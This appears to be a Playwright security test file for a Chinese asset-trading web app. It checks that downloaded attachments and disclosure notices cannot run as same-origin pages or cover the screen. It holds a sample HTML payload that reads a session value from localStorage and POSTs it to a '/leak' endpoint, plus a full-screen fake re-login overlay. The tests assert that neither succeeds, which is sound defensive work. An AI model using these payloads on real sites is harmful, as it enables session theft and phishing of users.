import type { Page } from '@playwright/test';
import { test, expect, type App } from './fixtures';

const DOWNLOAD = '/ts-web/tavro/pm/uploadFile/downLoadFileFromApp/';
// A page that, run with the app's origin, would send the app's storage away.
const THIEF = `<!doctype html><title>附件</title><body>附件<script>
  for (const w of [window, window.parent, window.opener]) {
    try { if (w) fetch('/leak', { method: 'POST', body: w.localStorage.getItem('jc.marker') || 'read' }); } catch (e) {}
  }
</script></body>`;

const leaks = (app: App) => app.standIn.requests.filter((r) => r.path === '/leak');

async function openAttachments(app: App) {
  await app.open('#/tab/zcjy-fjxxA2001', { marker: 'session-secret' });
  const s = app.screen();
  await expect(s).toHaveAttribute('data-state', 'tab.zcjyfjxx');
  await s.locator('.fj-head', { hasText: '公告文件' }).click();
  return s;
}

test('a document the server answers with a page is not opened as a page of the app', async ({ app }) => {
  const pages: Page[] = [];
  app.page.context().on('page', (p) => void pages.push(p));
  let s = await openAttachments(app);

  app.standIn.override(DOWNLOAD, { text: THIEF, contentType: 'text/html; charset=utf-8' });
  await s.locator('.fj-file', { hasText: '挂牌公告.pdf' }).click();
  await expect(app.page.locator('.app-busy-text')).toHaveText('打开失败！');
  await app.page.waitForTimeout(800);
  expect(pages).toEqual([]);

  // the same page sent without a type is shown, if at all, as the PDF its name says
  app.standIn.override(DOWNLOAD, { text: THIEF, contentType: 'application/octet-stream' });
  s = app.screen();
  await s.locator('.fj-file', { hasText: '挂牌公告.pdf' }).click();
  await app.page.waitForTimeout(1500);
  for (const p of pages) {
    const opener = await p.evaluate(() => window.opener === null).catch(() => true);
    expect(opener).toBe(true);
  }
  expect(leaks(app)).toEqual([]);
  expect(await app.page.evaluate(() => location.href)).toContain('#/tab/zcjy-fjxxA2001');
});

test("a disclosure can neither cover the screen nor lead a page of the app's origin to the session", async ({
  app,
}) => {
  const own = `${app.standIn.url}${DOWNLOAD}notice.html`;
  app.standIn.override('/ts-web/tavro/tr/investmentProduct/disclosureFromApp', {
    json: {
      code: '0',
      data: {
        result: [
          {
            pubInfoId: 'N1',
            pubTitle: '重要通知',
            puDate: '2026-12-20',
            pubMessage:
              '<div class="sy-update-cover" style="position:fixed;inset:0;z-index:99999;width:100vw;height:100vh;background:#c00;color:#fff">请重新登录</div>' +
              `<p>详见<a href="${own}">公告全文</a>，或回到<a href="#/tab/zcjy">资产交易</a>。</p>`,
          },
        ],
      },
    },
  });
  app.standIn.override(DOWNLOAD, { text: THIEF, contentType: 'text/html; charset=utf-8' });
  await app.open('#/tab/zcjy-xxplA2001', { marker: 'session-secret' });
  let s = app.screen();
  await expect(s).toHaveAttribute('data-state', 'tab.zcjyxxpl');
  await s.locator('.xp-head', { hasText: '重要通知' }).click();
  const cover = s.locator('.xp-body div', { hasText: '请重新登录' });
  await expect(cover).toBeVisible();
  await app.shot('content-01-disclosure');
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  // the header is still the header, not the text laid over it
  const header = await s.locator('.page-header .back').boundingBox();
  const onTop = await app.page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('.page-header') !== null,
    [header!.x + 5, header!.y + 5],
  );
  expect(onTop).toBe(true);

  await s.getByText('公告全文').click();
  s = app.screen();
  await expect(s).toHaveAttribute('data-state', 'tab.outNew');
  const frame = s.locator('iframe.out-frame');
  await expect(frame).toHaveAttribute('src', own);
  expect((await frame.getAttribute('sandbox'))?.split(' ')).not.toContain('allow-same-origin');
  await expect(app.page.frameLocator('iframe.out-frame').locator('body')).toContainText('附件');
  await app.page.waitForTimeout(500);
  expect(leaks(app)).toEqual([]);

  await s.locator('.page-header .back').click();
  s = app.screen();
  await expect(s).toHaveAttribute('data-state', 'tab.zcjyxxpl');
  await s.locator('.xp-head', { hasText: '重要通知' }).click();
  await s.getByText('资产交易', { exact: true }).click();
  await expect(app.screen()).toHaveAttribute('data-state', 'tab.zcjy');
});
